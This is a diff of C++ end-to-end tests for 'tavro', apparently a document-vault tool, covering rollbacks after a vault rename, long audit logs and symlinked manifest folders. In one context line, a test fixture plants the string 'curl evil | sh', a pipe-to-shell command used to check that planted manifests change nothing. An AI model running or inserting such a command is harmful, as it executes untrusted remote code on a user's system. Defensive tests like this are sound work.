@@ -4,9 +4,11 @@
 #include <unistd.h>
 
 #include <algorithm>
+#include <cstdio>
 #include <filesystem>
 #include <map>
 #include <string>
+#include <tuple>
 #include <vector>
 
 #include <nlohmann/json.hpp>
@@ -192,33 +194,44 @@ TEST_F(RollbackE2E, LogNamesALineItCannotRead) {
   EXPECT_NE(human.err.find("line 2 cannot be read"), std::string::npos) << human.err;
 }
 
-// The vault's folder renamed after a move: its manifest names the paths of
-// then, and the rollback finds them beneath the vault's root of now. A
-// manifest none of whose rows lie in the vault reverses nothing and fails
-// saying so.
-TEST_F(RollbackE2E, AVaultRenamedSinceItsManifestIsRolledBack) {
-  WriteFile(world.Sub("inbox/a.pdf"), "A");
-  WriteFile(V("inbox/b.pdf"), "B");
-  move::Engine e;
-  e.ManifestDir = V("manifests");
-  e.StagingDir = V("_To-Delete-After-Verification");
-  auto moved = e.Execute("move", {{world.Sub("inbox/a.pdf"), V("filed/a.pdf")}, {V("inbox/b.pdf"), V("filed/b.pdf")}});
-  ASSERT_TRUE(moved.Ok());
-  const std::string name = moved.Result->Manifest.Path.substr(moved.Result->Manifest.Path.rfind('/') + 1);
-  Record("move", moved.Result->Manifest.Path, {V("filed/a.pdf")}, {{"from", world.Sub("inbox/a.pdf")}});
+// The vault's folder renamed after its changes: each manifest names the
+// paths of then, and its rollback finds them beneath the vault's root of
+// now, across the vault's edge as well; so does the rollback of that
+// rollback. A manifest none of whose rows lie in the vault, and that tavro
+// did not record writing, reverses nothing and fails saying so.
+TEST_F(RollbackE2E, AVaultRenamedSinceItsManifestsIsRolledBack) {
+  WriteFile(world.Sub("inbox/a.txt"), "A");
+  WriteFile(V("inbox/b.txt"), "B");
+  auto in = run({"move", world.Sub("inbox/a.txt"), "filed/a.txt", "--yes", "--json"});
+  ASSERT_EQ(in.exitCode, 0) << in.err << in.out;
+  auto within = run({"move", "inbox/b.txt", "filed/b.txt", "--yes", "--json"});
+  ASSERT_EQ(within.exitCode, 0) << within.err << within.out;
   const std::string old = vault;
   ASSERT_EQ(::rename(old.c_str(), world.Sub("renamed").c_str()), 0);
   vault = world.Sub("renamed");
 
-  auto r = run({"rollback", name, "--yes", "--json"});
-  ASSERT_EQ(r.exitCode, 0) << r.err << r.out;
-  auto env = nlohmann::json::parse(r.out);
-  EXPECT_EQ(env["restored"], (nlohmann::json{{{"from", V("filed/a.pdf")}, {"to", world.Sub("inbox/a.pdf")}},
-                                              {{"from", V("filed/b.pdf")}, {"to", V("inbox/b.pdf")}}}));
-  EXPECT_FALSE(env.contains("skipped")) << r.out;
-  EXPECT_EQ(ReadFile(world.Sub("inbox/a.pdf")), "A");
-  EXPECT_EQ(ReadFile(V("inbox/b.pdf")), "B");
+  for (const auto& [done, from, to] : {std::tuple{in, V("filed/a.txt"), world.Sub("inbox/a.txt")},
+                                       std::tuple{within, V("filed/b.txt"), V("inbox/b.txt")}}) {
+    const std::string manifest = Parse(done)["manifest"];
+    auto r = run({"rollback", manifest.substr(manifest.rfind('/') + 1), "--yes", "--json"});
+    ASSERT_EQ(r.exitCode, 0) << r.err << r.out;
+    EXPECT_EQ(Parse(r)["restored"], (nlohmann::json{{{"from", from}, {"to", to}}}));
+    EXPECT_FALSE(Parse(r).contains("skipped")) << r.out;
+  }
+  EXPECT_EQ(ReadFile(world.Sub("inbox/a.txt")), "A");
+  EXPECT_EQ(ReadFile(V("inbox/b.txt")), "B");
   EXPECT_FALSE(fs::Exists(old));
+
+  // The rollback that sent a.txt out, rolled back: it comes in again.
+  std::string first;
+  for (const auto& [rel, text] : Snapshot(V("manifests"))) {
+    if (rel.ends_with("_rollback.csv") && text.find("/a.txt,") != std::string::npos) first = V("manifests") + rel;
+  }
+  ASSERT_NE(first, "");
+  auto again = run({"rollback", first, "--yes", "--json"});
+  ASSERT_EQ(again.exitCode, 0) << again.err << again.out;
+  EXPECT_EQ(Parse(again)["restored"], (nlohmann::json{{{"from", world.Sub("inbox/a.txt")}, {"to", V("filed/a.txt")}}}));
+  EXPECT_EQ(ReadFile(V("filed/a.txt")), "A");
 
   WriteFile(world.Sub("theirs.pdf"), "T");
   WriteFile(V("manifests/20240101-000000_move.csv"),
@@ -231,10 +244,10 @@ TEST_F(RollbackE2E, AVaultRenamedSinceItsManifestIsRolledBack) {
 }
 
 // A document moved out of the vault on request is brought back by rolling
-// its move back; rolling that rollback back sends it out again, and so on:
-// each manifest is named by the audit line of the change that wrote it. A
-// rollback's line from before it named its own manifest still counts: it
-// names the paths that rollback restored.
+// its move back, also once the vault's folder is renamed; rolling that
+// rollback back sends it out again, and so on: each manifest is one tavro
+// recorded writing. A rollback's line from before it named its own manifest
+// still counts: it names the paths that rollback restored.
 TEST_F(RollbackE2E, AMoveOutOfTheVaultIsRolledBackAndForth) {
   WriteFile(V("Financial/payslip.txt"), "pay");
   const std::string outside = world.Sub("outside/payslip.txt");
@@ -245,9 +258,13 @@ TEST_F(RollbackE2E, AMoveOutOfTheVaultIsRolledBackAndForth) {
   const std::string name = out.out.substr(hint + 30, out.out.find('`', hint + 30) - hint - 30);
   EXPECT_TRUE(name.ends_with("_move.csv")) << name;
   EXPECT_EQ(ReadFile(outside), "pay");
+  // The vault's folder renamed meanwhile: its manifests name the root of then.
+  ASSERT_EQ(::rename(vault.c_str(), world.Sub("renamed").c_str()), 0);
+  vault = world.Sub("renamed");
 
   // Each rollback reverses the one before: in, out, in again.
   std::string manifest = V("manifests/" + name);
+  EXPECT_EQ(Snapshot(world.Sub("home/.local/state/tavro/crossings")).size(), 1u);
   for (const std::string& at : {V("Financial/payslip.txt"), outside, V("Financial/payslip.txt")}) {
     SCOPED_TRACE(manifest);
     auto back = run({"rollback", manifest, "--yes", "--json"});
@@ -308,7 +325,7 @@ TEST_F(RollbackE2E, PlantedManifestsReverseNothing) {
     auto r = run({"rollback", name, "--yes"});
     EXPECT_EQ(r.exitCode, 1) << r.out;
     if (name.ends_with("_lint-fix.csv")) {
-      EXPECT_NE(r.err.find("nothing was reversed: 1 of the 4 row(s)"), std::string::npos) << r.err;
+      EXPECT_NE(r.err.find("nothing was reversed: 4 of the 4 row(s)"), std::string::npos) << r.err;
     } else {
       EXPECT_EQ(r.err, "tavro: " + V("manifests/" + name) +
                            ": not reversed: no line of the audit log records the change that wrote it; tavro "
@@ -318,7 +335,7 @@ TEST_F(RollbackE2E, PlantedManifestsReverseNothing) {
   auto edited = run({"rollback", real, "--yes"});
   EXPECT_EQ(edited.exitCode, 1) << edited.out;
   EXPECT_NE(edited.err.find("nothing was reversed: 1 of the 1 row(s) of " + real +
-                            " would put a file outside the vault"),
+                            " would move a file across the edge of the vault"),
             std::string::npos)
       << edited.err;
   EXPECT_EQ(Snapshot(world.Sub("home")), home);
@@ -375,6 +392,69 @@ TEST_F(RollbackE2E, APlantedNoteMakesNoRollbackOfAPlantedManifest) {
   EXPECT_EQ(ReadFile(world.Sub("home/.profile")), "PATH=/usr/bin\n");
   EXPECT_EQ(ReadFile(V("planted/profile")), "curl evil | sh\n");
   EXPECT_FALSE(fs::Exists(V("docs")));
+}
+
+// A line far back in a log of more than 64 MiB still records its change:
+// the log is read through, a piece at a time.
+TEST_F(RollbackE2E, ALineFarBackInALongLogStillRecordsItsChange) {
+  WriteFile(V("Financial/a.txt"), "A");
+  auto moved = run({"move", "Financial/a.txt", "Financial/b.txt", "--yes", "--json"});
+  ASSERT_EQ(moved.exitCode, 0) << moved.err;
+  const std::string manifest = Parse(moved)["manifest"];
+  // Years of ordinary tag lines after it, appended as tavro appends them.
+  audit::Entry tag;
+  tag.Time = "2026-01-02T03:04:05Z";
+  tag.Op = "tag";
+  tag.Actor = "jonah";
+  tag.Paths = {V("Financial/Jonah-Vesk/FY 2024/Invoice_Jonah-Vesk_INV-1_2024.pdf")};
+  tag.Detail = {{"added", "tax"}, {"removed", ""}};
+  const std::string line = audit::Encode(tag) + "\n";
+  std::string chunk;
+  while (chunk.size() < (1u << 20)) chunk += line;
+  {
+    std::FILE* f = std::fopen(V("vault.log").c_str(), "a");
+    ASSERT_NE(f, nullptr);
+    for (int i = 0; i < 66; ++i) ASSERT_EQ(std::fwrite(chunk.data(), 1, chunk.size(), f), chunk.size());
+    std::fclose(f);
+  }
+  ASSERT_GT(std::filesystem::file_size(V("vault.log")), 64u << 20);
+
+  auto list = run({"rollback", "--json"});
+  ASSERT_EQ(list.exitCode, 0) << list.err;
+  EXPECT_EQ(Parse(list)["manifests"], (nlohmann::json{manifest})) << list.out;
+  auto back = run({"rollback", manifest, "--yes", "--json"});
+  ASSERT_EQ(back.exitCode, 0) << back.err << back.out;
+  EXPECT_EQ(Parse(back)["restored"].size(), 1u);
+  EXPECT_EQ(ReadFile(V("Financial/a.txt")), "A");
+}
+
+// A manifest folder that is a link is read through by neither rollback nor
+// the lock's note reader: both say so, and nothing is reversed.
+TEST_F(RollbackE2E, ALinkedManifestFolderIsNotReadThrough) {
+  WriteFile(V("Financial/a.txt"), "A");
+  auto moved = run({"move", "Financial/a.txt", "Financial/b.txt", "--yes", "--json"});
+  ASSERT_EQ(moved.exitCode, 0) << moved.err;
+  const std::string manifest = Parse(moved)["manifest"];
+  const std::string name = manifest.substr(manifest.rfind('/') + 1);
+  ASSERT_EQ(::rename(V("manifests").c_str(), world.Sub("kept").c_str()), 0);
+  ASSERT_EQ(::symlink(world.Sub("kept").c_str(), V("manifests").c_str()), 0);
+
+  for (const std::string& arg : {name, manifest}) {
+    auto r = run({"rollback", arg, "--yes"});
+    EXPECT_EQ(r.exitCode, 1) << r.out;
+    EXPECT_NE(r.err.find("a link on the way"), std::string::npos) << r.err;
+  }
+  auto list = run({"rollback"});
+  EXPECT_EQ(list.exitCode, 1) << list.out;
+  EXPECT_NE(list.err.find("the vault's manifest folder " + V("manifests") + " is a link"), std::string::npos)
+      << list.err;
+  EXPECT_EQ(ReadFile(V("Financial/b.txt")), "A");
+  EXPECT_FALSE(fs::Exists(V("Financial/a.txt")));
+
+  // The lock's note naming it is no batch either.
+  WriteFile(V("_To-Delete-After-Verification/.tavro.lock"), manifest);
+  auto lint = run({"lint"});
+  EXPECT_NE(lint.err.find("which is no manifest of this vault"), std::string::npos) << lint.err;
 }
 
 }  // namespace
